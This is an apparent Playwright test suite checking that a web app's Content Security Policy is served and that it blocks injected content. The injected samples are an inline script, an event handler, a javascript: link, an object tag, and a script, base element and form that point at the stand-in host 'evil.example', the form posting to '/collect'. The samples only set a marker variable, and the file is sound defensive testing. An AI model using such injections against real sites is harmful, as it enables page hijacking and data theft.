/*
 * Checks that the content policy is delivered with the app page and that it stops foreign content
 * in the running app. Each entry of `PLANTS` becomes one test: it declares the report it expects,
 * puts its markup into the page, then waits for that report and looks for traces of code that ran.
 * Reports come through the `policyWatch` fixture, which fails a journey at its end for each report
 * not declared. The last test turns this around and checks that very failure.
 */
import { expect, type ExpectedViolation, openApp, policyFailure, test } from './fixtures';
import { loginScreen, skipWelcome } from './flows';

/** Something planted into the running app from the test, what it sets on `window` if it runs, and its report. */
interface Plant {
  readonly what: string;
  /**
   * Markup parsed in the page. A link or a form does nothing just by being inserted, so it needs
   * the id `plant-link` or `plant-form`, which the test clicks or submits.
   */
  readonly html: string;
  readonly report: ExpectedViolation;
}

const PLANTS: Plant[] = [
  {
    what: 'an inline script',
    html: `<script>window.plantRan = 'inline script';</script>`,
    report: { directive: 'script-src-elem', blocked: 'inline' },
  },
  {
    what: 'an inline handler',
    html: `<img src="assets/icon/favicon.png" alt="" onload="window.plantRan = 'handler'">`,
    report: { directive: 'script-src-attr', blocked: 'inline' },
  },
  {
    what: 'a script of another origin',
    html: `<script src="https://evil.example/plant.js"></script>`,
    report: { directive: 'script-src-elem', blocked: 'https://evil.example/plant.js' },
  },
  {
    what: 'a javascript: link',
    html: `<a id="plant-link" href="javascript:window.plantRan = 'link'">tap</a>`,
    report: { directive: 'script-src-elem', blocked: 'inline' },
  },
  {
    what: 'a plug-in object',
    html: `<object data="assets/icon/favicon.png" type="application/x-shockwave-flash"></object>`,
    report: { directive: 'object-src', blocked: /\/assets\/icon\/favicon\.png$/ },
  },
  {
    what: 'a base element',
    html: `<base href="https://evil.example/">`,
    report: { directive: 'base-uri', blocked: 'https://evil.example/' },
  },
  {
    what: 'a form sent elsewhere',
    html: `<form id="plant-form" action="https://evil.example/collect" method="post"><input name="p" value="1"></form>`,
    report: { directive: 'form-action', blocked: 'https://evil.example/collect' },
  },
];

test.describe('content policy', () => {
  test('the app page is served with the policy, and carries it and the loader policy in the page', async ({
    page,
    standIn,
  }) => {
    await skipWelcome(standIn);
    const answer = await page.goto(`${standIn.url}/`);
    // Without an answer or a header this becomes an empty text, so the checks below fail with a
    // readable mismatch instead of a type error.
    const header = answer?.headers()['content-security-policy'] ?? '';
    expect(header).toContain("script-src 'self'");
    expect(header).toContain("script-src-attr 'none'");
    // Allows nothing but 'self' and one or more hashes up to the semicolon; an added
    // 'unsafe-inline' or a further host would break the match.
    expect(header).toMatch(/script-src-elem 'self'( 'sha256-[^']+')+;/);
    expect(header).toContain("object-src 'none'; base-uri 'self'; form-action 'none'");
    await expect(loginScreen(page)).toBeVisible();
    const metas = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .evaluateAll((elements) => elements.map((element) => element.getAttribute('content') ?? ''));
    expect(metas).toHaveLength(2);
    expect(metas[0]).toMatch(/^script-src 'strict-dynamic'( 'sha256-[^']+')+ /);
    // The second meta policy must equal the header except for the hashes. Its 'unsafe-inline' does
    // not loosen the header, since a browser enforces every policy separately and a script has to
    // pass them all.
    expect(metas[1]).toBe(
      header.replace(/script-src-elem 'self'( 'sha256-[^']+')+/, "script-src-elem 'self' 'unsafe-inline'"),
    );
    // No inline handler anywhere in the page as served (the style link used to switch itself on by one).
    const handlers = await page.evaluate(() =>
      [...document.querySelectorAll('*')].flatMap((element) =>
        element.getAttributeNames().filter((name) => name.startsWith('on')),
      ),
    );
    expect(handlers).toEqual([]);
  });

  for (const plant of PLANTS) {
    test(`${plant.what} planted into the running app is blocked and reported`, async ({
      page,
      standIn,
      policyWatch,
    }) => {
      policyWatch.expect(plant.report);
      await skipWelcome(standIn);
      await openApp(page, standIn);
      await expect(loginScreen(page)).toBeVisible();

      // Planted from the test, past every sanitiser: only the policy stands in the way.
      await page.evaluate((html) => {
        // Scripts in a fragment made this way run once inserted, whereas those set through
        // `innerHTML` never do; with the latter the script plants would prove nothing.
        const planted = document.createRange().createContextualFragment(html);
        // Only the page's first <base> counts, so a planted one goes first.
        if (planted.firstElementChild?.tagName === 'BASE') document.head.prepend(planted);
        else document.body.append(planted);
        // The ids exist only in the link and form plants; for the others both lookups give null
        // and the lines do nothing.
        (document.getElementById('plant-link') as HTMLAnchorElement | null)?.click();
        (document.getElementById('plant-form') as HTMLFormElement | null)?.submit();
      }, plant.html);

      // Reports arrive asynchronously, hence the poll. Only directive and address are compared,
      // because page and source are not part of the declaration.
      await expect
        .poll(() => policyWatch.reported.map(({ directive, blocked }) => ({ directive, blocked })))
        .toContainEqual({
          directive: plant.report.directive,
          blocked:
            typeof plant.report.blocked === 'string'
              ? plant.report.blocked
              : expect.stringMatching(plant.report.blocked ?? /.*/),
        });
      // A report alone does not show that nothing ran; the scripts, the handler and the link would
      // each have set this variable.
      expect(await page.evaluate(() => (window as { plantRan?: string }).plantRan)).toBeUndefined();
      // Still the app, where it was (a blocked form leaves a navigation that never ends, so no locator).
      const still = await page.evaluate(() => ({
        address: location.href,
        login: document.querySelector('page-sys-login') !== null,
      }));
      expect(still).toEqual({ address: `${standIn.url}/`, login: true });
    });
  }

  test('a report the journey did not declare fails it, named by directive and address', async ({
    page,
    standIn,
    policyWatch,
  }) => {
    await skipWelcome(standIn);
    await openApp(page, standIn);
    await expect(loginScreen(page)).toBeVisible();
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = "window.plantRan = 'inline script';";
      document.body.append(script);
    });
    // Exactly one report is needed, as the message checked next counts "1 thing(s)".
    await expect.poll(() => policyWatch.reported.length).toBe(1);
    // The fixture's own check, as it runs when the journey ends: undeclared, the report fails it.
    expect(policyFailure(policyWatch.reported, [])).toMatch(
      new RegExp(
        `^the content policy blocked 1 thing\\(s\\):\n  script-src-elem blocked inline on ${standIn.url}/ `,
      ),
    );
    // The same report, once declared, leaves nothing to complain about, so the result is undefined
    // rather than an empty text.
    expect(
      policyFailure(policyWatch.reported, [{ directive: 'script-src-elem', blocked: 'inline' }]),
    ).toBeUndefined();
    // Declared now, so that this journey itself ends green.
    policyWatch.expect({ directive: 'script-src-elem', blocked: 'inline' });
  });
});
